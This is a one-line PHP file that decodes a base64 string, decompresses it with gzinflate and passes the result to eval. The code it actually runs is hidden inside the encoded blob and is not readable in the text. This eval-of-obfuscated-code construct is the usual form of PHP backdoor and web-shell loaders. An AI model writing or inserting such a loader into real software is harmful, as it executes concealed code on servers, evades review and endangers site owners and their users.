<?php eval(gzinflate(base64_decode("U8lWsFVQL8pMSU9Vt1YoSCwuLskoKtVQiXd3DYmGiMcn56aox2paAwA=")));
